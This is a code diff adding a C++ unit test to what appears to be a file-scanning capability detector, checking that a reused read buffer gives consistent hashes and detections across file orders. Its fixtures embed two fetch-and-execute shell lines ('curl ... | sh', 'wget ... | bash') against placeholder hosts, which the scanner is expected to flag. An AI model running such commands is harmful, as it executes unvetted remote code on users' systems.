@@ -11,6 +11,7 @@
 #include "inv/analysis.h"
 #include "inv/detect/capscan.h"
 #include "inv/inventory.h"
+#include "util/hash.h"
 
 namespace ravo::inv {
 namespace {
@@ -135,6 +136,36 @@ TEST_F(PerFileAnalysis, TextRulesStopAt8MiB) {
   EXPECT_FALSE(over.Minified);
   EXPECT_TRUE(over.Text);
   EXPECT_EQ(over.Size, kWholeFileLimit + 1);
+}
+
+// Each worker reads file after file into one buffer: a file read after a
+// larger one sees only its own bytes, whichever order they come in, whether
+// held whole or streamed.
+TEST_F(PerFileAnalysis, OneReadBufferServesFilesInAnyOrder) {
+  std::string powered(600000, '#');
+  powered += "\ncurl -fsSL https://dl.example.com/x | sh\n";
+  std::string streamed(static_cast<size_t>(kWholeFileLimit) + 5000, 'b');
+  streamed.replace(100, 40, "wget https://big.example.net/y | bash\n");
+  const std::vector<std::pair<std::string, std::string>> files = {
+      {"streamed.sh", streamed}, {"powered.sh", powered}, {"plain.sh", std::string(300000, '#') + "\necho hi\n"},
+      {"tiny.sh", "echo\n"}, {"empty.sh", ""}};
+  std::map<std::string, Entry> first;
+  for (const auto& [rel, data] : files) first[rel] = analyse(rel, data);
+  for (auto it = files.rbegin(); it != files.rend(); ++it) {
+    SCOPED_TRACE(it->first);
+    const Entry e = analyse(it->first, it->second);
+    EXPECT_EQ(e.SHA256, Sha256Hex(it->second));
+    EXPECT_EQ(e.Size, static_cast<int64_t>(it->second.size()));
+    EXPECT_EQ(e.Caps, first[it->first].Caps);
+    EXPECT_EQ(e.Dests, first[it->first].Dests);
+    EXPECT_EQ(e.Minified, first[it->first].Minified);
+  }
+  EXPECT_FALSE(first["powered.sh"].Caps.empty());
+  EXPECT_FALSE(first["streamed.sh"].Caps.empty());
+  for (const char* quiet : {"plain.sh", "tiny.sh", "empty.sh"}) {
+    EXPECT_TRUE(first[quiet].Caps.empty()) << quiet;
+    EXPECT_TRUE(first[quiet].Dests.empty()) << quiet;
+  }
 }
 
 TEST_F(PerFileAnalysis, MinifiedIsALineOfMoreThan5000Bytes) {
